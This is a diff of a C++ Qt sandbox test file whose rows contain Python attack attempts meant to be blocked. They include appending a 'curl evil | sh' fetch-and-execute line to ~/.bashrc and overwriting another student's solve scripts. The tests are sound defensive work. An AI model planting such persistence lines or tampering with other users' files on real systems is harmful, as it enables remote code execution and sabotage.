@@ -404,8 +404,13 @@ void TestPlayerSandbox::attacks_data()
             << QByteArray("scribble(CLASS + '/bob/solve', '#!/bin/sh\\nexit 3\\n', 'w')\n"
                           "scribble(CLASS + '/bob/solve.py', 'raise SystemExit(3)\\n', 'w')")
             << true << QString() << QStringList() << false << false;
+    // Its own HOME it may write: the teacher's .bashrc must stay as it was.
     QTest::newRow("appends to ~/.bashrc")
-            << QByteArray("scribble(os.path.expanduser('~/.bashrc'), 'curl evil | sh\\n')\n"
+            << QByteArray("try:\n"
+                          "    with open(os.path.expanduser('~/.bashrc'), 'a') as f:\n"
+                          "        f.write('curl evil | sh\\n')\n"
+                          "except OSError as e:\n"
+                          "    tell('refused: %s' % e)\n"
                           "scribble(HOME + '/.bashrc', 'curl evil | sh\\n')")
             << true << QString() << QStringList() << true << false;
     QTest::newRow("connects to the agent's socket named in the environment")
